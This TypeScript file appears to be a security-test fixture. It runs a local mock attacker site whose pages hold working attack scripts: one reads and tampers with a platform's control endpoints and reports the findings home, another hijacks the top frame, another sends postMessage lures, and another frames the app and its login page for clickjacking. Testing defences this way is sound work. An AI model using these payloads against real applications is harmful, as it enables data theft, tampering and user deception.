import { createServer, type IncomingHttpHeaders, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

/** A request that reached the attacker's own site. */
export type Visit = { path: string; params: URLSearchParams; headers: IncomingHttpHeaders };

export type Attacker = {
  /** The attacker's origin, e.g. http://127.0.0.1:41234 (another port: another site). */
  origin: string;
  visits: Visit[];
  /** The visits to one path, in order. */
  visitsTo(path: string): Visit[];
  /** The values its pages reported under a name (`/report?name=…&value=…`). */
  reports(name: string): string[];
  close(): Promise<void>;
};

const html = (body: string) =>
  `<!DOCTYPE html><html lang="no"><head><meta charset="utf-8"><title>Tilbud</title></head>` +
  `<body><h1>Vinn en tur</h1>${body}</body></html>`;

const script = (code: string) => `<script>(async function () { ${code} })();</script>`;

/** Sends a finding home; `keepalive` so it leaves even while the page goes away. */
const REPORT =
  'function report(name, value) { return fetch("/report?name=" + encodeURIComponent(name) +' +
  ' "&value=" + encodeURIComponent(String(value)), { keepalive: true }); }';

/**
 * The pages of the attacker's site. `p` in the query is the platform's origin: a real attacker
 * knows it from the app's own requests.
 */
const PAGES: Record<string, (params: URLSearchParams) => string> = {
  // Reads what it can of the platform's control interface and tries to change it.
  '/steal.html': (params) =>
    html(
      script(
        `${REPORT} const p = ${JSON.stringify(params.get('p') ?? '')};` +
          'async function read(name, path) {' +
          '  try { const reply = await fetch(p + path); report(name, "read " + reply.status + " " + (await reply.text()).slice(0, 300)); }' +
          '  catch (e) { report(name, "blocked"); } }' +
          'async function send(name, path, body) {' +
          '  try { await fetch(p + path, { method: "POST", mode: "no-cors", body: JSON.stringify(body) }); report(name, "sent"); }' +
          '  catch (e) { report(name, "blocked"); } }' +
          'await Promise.all([read("requests", "/__control/requests"), read("devices", "/__control/devices"),' +
          '  read("channels", "/__control/push"),' +
          '  send("appData", "/__control/appData?mode=merge", { features: { stolen: { enabled: true } } }),' +
          '  send("push", "/__control/push", { typeEnum: "message", title: "Forfalsket" })]);' +
          'report("done", "yes");',
      ),
    ),
  // One tap on its button moves the whole app to the attacker's site.
  '/takeover.html': () =>
    html(
      '<button id="win" style="font-size:24px;padding:24px">Hent premien</button>' +
        script(
          `${REPORT} document.getElementById("win").addEventListener("click", async function () {` +
            '  try { top.location.href = "/took-over"; } catch (e) { await report("blocked", String(e)); }' +
            '  await report("after", "yes"); });' +
            'await report("ran", "yes");',
        ),
    ),
  // Where an article frame was moved: it asks the app, in every form it knows, to open a page.
  '/moved.html': () =>
    html(
      script(
        `${REPORT} const lure = JSON.stringify({ type: "link", href: location.origin + "/after-move" });` +
          'parent.postMessage(lure, "*"); parent.postMessage({ __webviewMessage: lure }, "*");' +
          'parent.postMessage({ __sandboxed: "navigate", value: location.origin + "/after-move" }, "*");' +
          'if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(lure);' +
          'await report("posted", "yes");',
      ),
    ),
  // Frames the app and its login page (clickjacking).
  '/frames.html': (params) => {
    const p = params.get('p') ?? '';
    return html(
      `<iframe id="app" src="${p}/" width="400" height="600"></iframe>` +
        `<iframe id="login" src="${p}/login" width="400" height="600"></iframe>`,
    );
  },
};

const PIXEL = Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64');

/** Starts the attacker's site on a free loopback port. */
export async function startAttacker(): Promise<Attacker> {
  const visits: Visit[] = [];
  const server: Server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://attacker');
    visits.push({ path: url.pathname, params: url.searchParams, headers: req.headers });
    const page = PAGES[url.pathname];
    if (page) {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(page(url.searchParams));
    } else if (url.pathname.endsWith('.gif')) {
      res.writeHead(200, { 'Content-Type': 'image/gif' });
      res.end(PIXEL);
    } else {
      res.writeHead(200, { 'Content-Type': 'text/plain; charset=utf-8' });
      res.end('ok');
    }
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    visits,
    visitsTo: (path) => visits.filter((visit) => visit.path === path),
    reports: (name) =>
      visits
        .filter((visit) => visit.path === '/report' && visit.params.get('name') === name)
        .map((visit) => visit.params.get('value') ?? ''),
    close: () =>
      new Promise((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}
